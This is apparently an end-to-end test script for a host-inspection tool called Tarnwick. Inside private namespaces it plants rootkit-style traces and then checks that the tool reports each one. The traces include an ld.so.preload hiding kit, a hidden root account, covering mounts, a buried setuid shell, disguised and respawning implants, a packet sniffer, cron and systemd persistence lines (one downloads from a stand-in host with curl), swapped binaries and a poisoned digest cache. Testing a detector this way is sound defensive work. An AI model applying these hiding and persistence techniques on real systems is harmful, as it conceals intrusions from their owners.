#!/usr/bin/env bash
# An intruder who already has root makes one more move to hide a compromise from a program that
# reads the host as Tarnwick does; each move is planted in private mount and pid namespaces and
# must be reported with its evidence:
# - a userland kit in /etc/ld.so.preload (kit/hiding_kit.c) that hides a process from every C
#   library call that could show it, and itself from /etc/ld.so.preload and the memory maps;
# - a clean /etc/passwd bound over the one with a second root (/etc/shadow keeps its entry, and
#   /etc/group its place in sudo), and
#   a tmpfs over /etc/cron.d after the implant's entry: the files on disk keep them, every reader
#   sees the mounts';
# - a set-user-id shell 40 folders deep in /var/tmp, beside a loop of bind mounts, to outrun the
#   walk that looks for them;
# - a process disguised as a kernel thread by a command line of 2 MiB, past any limit a whole
#   reading would set;
# - an implant chrooted into a hidden folder of /var/tmp;
# - an implant that starts a new copy of itself every 3 ms and exits (beside a shell's loop);
# - a packet sniffer run by the packaged python3;
# - a line added to a packaged cron file and to a packaged unit, each starting packaged programs;
# - a changed packaged program started and the original put back at its path, and a changed
#   packaged library bound over the original inside a mount namespace of its own;
# - a modified packaged program whose entry in Tarnwick's own digest cache is rewritten to give
#   its new identity the package's digest (the caches are this namespace's own).
#
# Usage: root_intruder_e2e.sh TARNWICK_BINARY
# Needs root, unshare (util-linux), gcc and python3; exits 77 (skipped) without them.
set -euo pipefail
binary=$(realpath "$1")
here=$(cd "$(dirname "$0")" && pwd)
# The kit is loaded into every program started once it is planted, this one's tools and a
# sanitizer build of Tarnwick included.
export ASAN_OPTIONS="${ASAN_OPTIONS:+$ASAN_OPTIONS:}verify_asan_link_order=0"

skip() {
    echo "root_intruder_e2e: skipped: $*"
    exit 77
}

if [[ ${2:-} != --inside ]]; then
    [[ $(id -u) == 0 ]] || skip "needs root to mount in a private namespace"
    for tool in unshare gcc python3; do
        command -v $tool >/dev/null || skip "needs $tool"
    done
    grep -qw overlay /proc/filesystems || skip "needs overlay file systems"
    unshare --mount --pid --fork --mount-proc --propagation private true 2>/dev/null ||
        skip "cannot create private mount and pid namespaces here"
    exec unshare --mount --pid --fork --mount-proc --propagation private "$0" "$binary" --inside
fi

source "$here/plant_traces.sh"
begin_planting

plant_hiding_kit() {
    mkdir "$plant/.kit"
    cp /usr/bin/sleep "$plant/.kit/tarnwick-kit"
    "$plant/.kit/tarnwick-kit" 1000 &
    started $!
    runs $! "$plant/.kit/tarnwick-kit"
    local hidden=$!
    gcc -shared -fPIC -O1 -DHIDDEN_PID="\"$hidden\"" -o "$plant/.kit/hiding_kit.so" \
        "$here/kit/hiding_kit.c"
    overlay /etc
    echo "$plant/.kit/hiding_kit.so" >/etc/ld.so.preload
    # The control: the C library no longer shows the process, nor the kit, to a program started
    # now (this shell started before the kit was planted).
    if grep -qx "$hidden" <(ls /proc) || bash -c "kill -0 $hidden" 2>/dev/null ||
        grep -q hiding_kit /proc/self/maps || [[ -n $(cat /etc/ld.so.preload 2>/dev/null) ]]; then
        echo "FAIL: the planted kit does not hide from the C library"
        exit 1
    fi
    expect vexmoor.artefact.injected "Injected library in Tarnwick's own process: $plant/\.kit/hiding_kit\.so \(linked by nothing it runs\)"
    expect vexmoor.artefact.injected "Injected library: $plant/\.kit/hiding_kit\.so \(listed in /etc/ld\.so\.preload\)"
    expect vexmoor.artefact.scratchprogram "pid $hidden runs $plant/\.kit/tarnwick-kit"
}

plant_covering_mounts() {
    overlay /etc
    cp /etc/passwd "$plant/clean-passwd"
    echo 'toor:x:0:0::/root:/bin/bash' >>/etc/passwd
    echo 'toor:$6$planted$0123456789abcdef:19000:0:99999:7:::' >>/etc/shadow
    sed -i 's/^\(sudo:[^:]*:[^:]*:\)\(.\)/\1toor,\2/; s/^\(sudo:[^:]*:[^:]*:\)$/\1toor/' /etc/group
    mount --bind "$plant/clean-passwd" /etc/passwd
    mounts+=(/etc/passwd)
    mkdir -p /etc/cron.d
    echo "* * * * * root $plant/.kit/tarnwick-kit 1" >/etc/cron.d/tarnwick-implant
    mount -t tmpfs tarnwick-cover /etc/cron.d
    mounts+=(/etc/cron.d)
    expect vexmoor.artefact.coveringmount \
        "^Covering mount: a mount of tarnwick-plant \(tmpfs\) covers /etc/passwd, showing /clean-passwd of it$"
    expect vexmoor.artefact.rootaccount \
        "^Hidden account: toor has an entry in /etc/shadow but no line in /etc/passwd$"
    if grep -Eq '^passwd:[[:space:]]*(files|compat|systemd|[[:space:]])*$' /etc/nsswitch.conf; then
        expect vexmoor.artefact.rootaccount \
            "^Hidden account: toor is in the administrators' group sudo but has no line in /etc/passwd$"
    fi
    expect vexmoor.artefact.coveringmount \
        "^Covering mount: a mount of tarnwick-cover \(tmpfs\) covers /etc/cron\.d$"
}

plant_deep_set_id_shell() {
    mount -t tmpfs tarnwick-vartmp /var/tmp
    mounts+=(/var/tmp)
    local deep=/var/tmp
    for _ in $(seq 40); do deep+=/d; done
    mkdir -p "$deep" /var/tmp/loop/again
    cp /bin/bash "$deep/.sh"
    chmod 4755 "$deep/.sh"
    mount --bind /var/tmp/loop /var/tmp/loop/again
    mounts+=(/var/tmp/loop/again)
    expect vexmoor.artefact.setidprogram \
        "^not examined: more folders deep than the walk goes, /var/tmp(/d){32}$"
    expect vexmoor.artefact.setidprogram \
        "^not examined: a folder reached twice, a loop of mounts, /var/tmp/loop/again$"
}

plant_long_disguise() {
    local zeros
    zeros=$(head -c 131000 /dev/zero | tr '\0' 0)
    # Sixteen zero-second intervals of 128 KiB each after the real one: 2 MiB of command line.
    (ulimit -s unlimited && exec -a '[kworker/0:2]' /usr/bin/sleep 1000 $(for _ in $(seq 16); do
        echo "$zeros"
    done)) &
    started $!
    runs $! /usr/bin/sleep
    (($(wc -c <"/proc/$!/cmdline") > 2000000)) || { echo "FAIL: the command line is short"; exit 1; }
    expect vexmoor.artefact.disguisedthread \
        "^Disguised as a kernel thread: pid $! calls itself \[kworker/0:2\] and runs /usr/bin/sleep"
}

# What runs against what its path holds: a changed program started and the original put back
# at its path; a changed library bound over the packaged one inside a mount namespace of its own.
plant_put_back_program() {
    overlay /usr/bin
    cp /usr/bin/tail "$plant/tail-original"
    cat "$plant/tail-original" - <<<'x' >/usr/bin/tail
    /usr/bin/tail -f /dev/null &
    started $!
    runs $! /usr/bin/tail
    cp "$plant/tail-original" /usr/bin/.tail-new
    mv /usr/bin/.tail-new /usr/bin/tail
    expect vexmoor.artefact.nonappledaemon \
        "^Non Apple Daemon: pid $! runs deleted executable (/usr)?/bin/tail, replaced on disk, not by package coreutils$"
}

plant_namespace_library() {
    local library
    library=$(realpath "$(ldd /usr/bin/sleep | awk '/libc\.so/ {print $3}')")
    cat "$library" - <<<'x' >"$plant/libc-changed"
    unshare --mount --propagation private bash -c \
        "mount --bind $(printf %q "$plant/libc-changed") $library && exec /usr/bin/sleep 1000" &
    started $!
    runs $! /usr/bin/sleep
    expect vexmoor.artefact.ldidsigned \
        "^Fake signed: (/usr)?$(pattern "${library#/usr}"), package libc6(:[a-z0-9]+)?, MD5 expected [0-9a-f]{32}, found [0-9a-f]{32}, another file at its path now, mapped by pid $! "
}

# Files a package owns, changed to start code through packaged programs only: a line added to a
# packaged cron script (a configuration file) and an ExecStartPost line added to a packaged unit.
plant_changed_packaged_start_up() {
    local cron=/etc/cron.daily/dpkg unit=/usr/lib/systemd/system/apt-daily.service line
    [[ -f $cron && -f $unit ]] || skip "needs dpkg's daily cron script and apt's daily unit"
    overlay /etc
    overlay /usr/lib
    echo '/usr/bin/python3 -c "import socket"' >>"$cron"
    line=$(wc -l <"$cron")
    expect vexmoor.artefact.persistence \
        "^Start-up entry $(pattern "$cron") line $line is in a file package dpkg installed otherwise: /usr/bin/python3 "
    echo 'ExecStartPost=/usr/bin/curl -so /var/tmp/u http://203.0.113.9/u' >>"$unit"
    line=$(wc -l <"$unit")
    expect vexmoor.artefact.persistence \
        "^Start-up entry (/usr)?/lib/systemd/system/apt-daily\.service line $line is in a file package apt installed otherwise: /usr/bin/curl "
}

# A sniffer run by the packaged python3: the script it runs is what captures.
plant_packaged_interpreter_sniffer() {
    cat >"$plant/sniff.py" <<'PY'
import socket, time
s = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x88b7))
s.bind(("lo", 0x88b7))
time.sleep(1000)
PY
    /usr/bin/python3 "$plant/sniff.py" &
    started $!
    listens $!
    expect vexmoor.artefact.packetcapture \
        "^Packet socket \(protocol 0x88b7, interface 1, user 0\) held by pid $! \(.*, script $(pattern "$plant/sniff.py"), no package\)$"
}

# An implant that starts a new copy of itself every 3 ms and exits, so that no pid stays to be
# read; beside it, a shell's loop that starts one program again and again (a look-alike).
plant_restless_implant() {
    overlay /usr/local/bin
    gcc -O1 -o /usr/local/bin/kworkerd -x c - <<'C'
#include <unistd.h>
int main(int argc, char** argv) {
    (void)argc;
    usleep(3000);
    if (fork() != 0) _exit(0);
    execv("/proc/self/exe", argv);
    return 1;
}
C
    /usr/local/bin/kworkerd &
    started $!
    (while :; do /usr/bin/true; done) &
    started $!
    silent "^Restless process: /usr/bin/true "
    expect vexmoor.artefact.hiddenprocess \
        "^Restless process: /usr/local/bin/kworkerd \(no package\) ran under [0-9]+ pids in [0-9]+ ms, each gone as the next started: "
}

# An implant chrooted into a folder of its own, with the libraries its program needs.
plant_chrooted_implant() {
    local root=/var/tmp/.x lib
    mkdir -p "$root/bin"
    cp /usr/bin/sleep "$root/bin/kthreadd"
    for lib in $(ldd /usr/bin/sleep | grep -o '/[^ ]*'); do
        mkdir -p "$root$(dirname "$lib")"
        cp "$lib" "$root$lib"
    done
    chroot "$root" /bin/kthreadd 1000 &
    started $!
    runs $! "$root/bin/kthreadd"
    expect vexmoor.artefact.scratchprogram \
        "^Program in /var/tmp/: pid $! runs $(pattern "$root/bin/kthreadd") \(chrooted into $(pattern "$root")\)$"
}

plant_hiding_kit
plant_restless_implant
plant_packaged_interpreter_sniffer
plant_changed_packaged_start_up
plant_put_back_program
plant_namespace_library
plant_covering_mounts
plant_deep_set_id_shell
plant_long_disguise
plant_chrooted_implant

# (facts exits 1 when a verdict finds something.) The restless implant is seen only while it gets
# the processor: on a busy host a run may sample it under too few pids, so the runs go on until
# one does, for at most a minute.
deadline=$((SECONDS + 60))
while :; do
    timeout 120 "$binary" facts --json --no-cache >"$plant/facts.json" || (($? == 1))
    grep -q 'Restless process: /usr/local/bin/kworkerd ' "$plant/facts.json" && break
    ((SECONDS < deadline)) || break
done
printf '%s\n' "${expectations[@]}" >"$plant/expected.tsv"
printf '%s\n' "${silences[@]}" >"$plant/silent.txt"
python3 - "$plant/facts.json" "$plant/expected.tsv" "$plant/silent.txt" <<'PY'
import json, re, sys
facts = {f["identifier"]: f for f in json.load(open(sys.argv[1]))["facts"]}
problems = []
for line in open(sys.argv[2]).read().splitlines():
    identifier, evidence = line.split("\t")
    fact = facts.get(identifier, {})
    details = fact.get("details", [])
    if fact.get("fact", True):
        problems.append(f"{identifier} did not fail")
    elif not any(re.search(evidence, d) for d in details):
        problems.append(f"{identifier}: no details line matches {evidence!r} in {details[:8]}")
for pattern in filter(None, open(sys.argv[3]).read().splitlines()):
    for identifier, fact in facts.items():
        for d in fact.get("details", []):
            if re.search(pattern, d):
                problems.append(f"{identifier}: a look-alike is reported: {d!r}")
for problem in problems:
    print("FAIL:", problem)
sys.exit(1 if problems else 0)
PY
# The cache's word against the file's: a run fills the digest cache with the modified program's
# digest, the intruder rewrites that entry to the package's, and a later run's sample reads the
# file again.
overlay /var/cache
mkdir -p -m 0700 /var/cache/tarnwick
overlay /usr/bin
cp /usr/bin/sleep "$plant/sleep-copy"
printf 'x' >>"$plant/sleep-copy"
# A new file put in its place: planted processes run the old one.
cp "$plant/sleep-copy" /usr/bin/.sleep-new
mv /usr/bin/.sleep-new /usr/bin/sleep
expected=$(awk '$2 ~ /bin\/sleep$/ {print $1}' /var/lib/dpkg/info/coreutils.md5sums)
found=$(md5sum /usr/bin/sleep | cut -d' ' -f1)
timeout 120 "$binary" facts --json >/dev/null || (($? == 1))
python3 - /var/cache/tarnwick/digests /usr/bin/sleep "$expected" <<'PY'
import os, struct, sys
cache, program, digest = sys.argv[1], sys.argv[2], bytes.fromhex(sys.argv[3])
s = os.stat(program)
identity = struct.pack("<7Q", s.st_dev, s.st_ino, s.st_size, int(s.st_mtime), s.st_mtime_ns % 10**9,
                       int(s.st_ctime), s.st_ctime_ns % 10**9)
data = bytearray(open(cache, "rb").read())
at = data.find(identity)
if at < 0:
    sys.exit("FAIL: the first run kept no digest of " + program)
data[at + len(identity):at + len(identity) + 16] = digest
open(cache, "wb").write(bytes(data))
PY
# A file changed since boot is in one run's sample in eight: the runs go on until one reads it
# ((7/8)^120, a miss this long, comes once in ten million tries).
for run in $(seq 120); do
    timeout 120 "$binary" facts --json >"$plant/cached.json" || (($? == 1))
    python3 - "$plant/cached.json" "$expected" "$found" <<'PY' && break
import json, re, sys
facts = {f["identifier"]: f for f in json.load(open(sys.argv[1]))["facts"]}
# dpkg lists the program under either name of a merged /usr.
line = (f"^Digest cache tampered with: (/usr)?/bin/sleep, package coreutils: cached MD5 "
        f"{sys.argv[2]}, read now {sys.argv[3]}$")
details = facts["vexmoor.artefact.packagedcode"].get("details", [])
sys.exit(0 if any(re.search(line, d) for d in details) else 1)
PY
    ((run < 120)) || { echo "FAIL: 120 runs never read the poisoned entry's file again"; exit 1; }
done
echo "root_intruder_e2e: the poisoned digest cache entry found in run $run" >&2

# The kit goes before the namespace's tools end the planted processes.
rm -f /etc/ld.so.preload
echo "root_intruder_e2e: ${#expectations[@]} traces of an intruder with root reported, and the" \
    "poisoned digest cache"
